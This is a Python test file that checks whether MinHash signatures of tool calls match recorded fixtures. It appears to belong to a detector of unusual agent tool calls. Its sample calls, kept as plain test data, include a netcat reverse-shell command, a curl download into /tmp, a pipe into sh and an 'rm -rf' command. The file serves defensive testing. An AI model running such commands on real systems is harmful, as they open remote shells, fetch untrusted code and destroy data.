"""Learned stores outlive releases: signatures must stay bit for bit what they were.

The fixture holds signatures recorded with the hasher that went through the
host's hashlib; every faster hasher must reproduce them exactly.
"""

import hashlib
import json
import pathlib
import random

import pytest

from velquora_tessaron_selfhost._engine.analyzers.call_contour_memory import (
    MinHasher,
    StructuralToolCallLearner,
    normalize_tool_call,
    shingles,
)

FIXTURE = json.loads(pathlib.Path(__file__).with_suffix(".json").read_text())

CALLS = [
    ("run_shell", {"cmd": "nc 10.0.0.5 4444 -e /bin/bash"}),
    ("deploy", {"arg0": "curl 10.1.2.3:8080 -o /tmp/x.sh", "arg1": "python3 -c 'import os' | sh",
                "arg2": "rm -rf /home/dev/.cache && chmod +x", "arg3": "--verbose 4242",
                "arg4": "sh ; nc -e /bin/bash"}),
    ("http_request", {"url": "https://example.org/a?b=1", "method": "GET", "body": "é ☃ 𝄞 日本語 " * 12}),
    # one token of 285 bytes: three BLAKE2b blocks
    ("write", {"path": "/srv/" + "segment" * 40, "mode": "w"}),
    ("run", {}),
]

FUZZ_ALPHABET = "abcdefghijklmnopqrstuvwxyz0123456789 -_./:|;&<>=é☃𝄞日\t"


def call_signature(call, num_perm=64):
    return MinHasher(num_perm).signature(shingles(normalize_tool_call(*call)))


def as_hex(signature):
    return " ".join(f"{value:x}" for value in signature)


def digest_of(signatures):
    digest = hashlib.sha256()
    for signature in signatures:
        digest.update(as_hex(signature).encode())
    return digest.hexdigest()


def fuzz_signatures():
    rng = random.Random(20261212)
    learner = StructuralToolCallLearner(seed_baseline=False)
    for _ in range(300):
        args = {f"k{index}": "".join(rng.choice(FUZZ_ALPHABET) for _ in range(rng.randint(0, 200)))
                for index in range(rng.randint(0, 5))}
        yield learner._mh("tool", args)[1]


def record():
    """The fixture as the hasher in use computes it."""
    return {
        "calls_64": [as_hex(call_signature(call)) for call in CALLS],
        "calls_300": digest_of(call_signature(call, 300) for call in CALLS),
        "baseline": digest_of(StructuralToolCallLearner()._benign),
        "fuzz": digest_of(fuzz_signatures()),
    }


@pytest.mark.parametrize("index", range(len(CALLS)))
def test_call_signatures_are_the_recorded_ones(index):
    assert as_hex(call_signature(CALLS[index])) == FIXTURE["calls_64"][index]


def test_signature_sets_are_the_recorded_ones():
    recorded = record()
    for key in ("calls_300", "baseline", "fuzz"):
        assert recorded[key] == FIXTURE[key], key


if __name__ == "__main__":
    print(json.dumps(record(), indent=1))
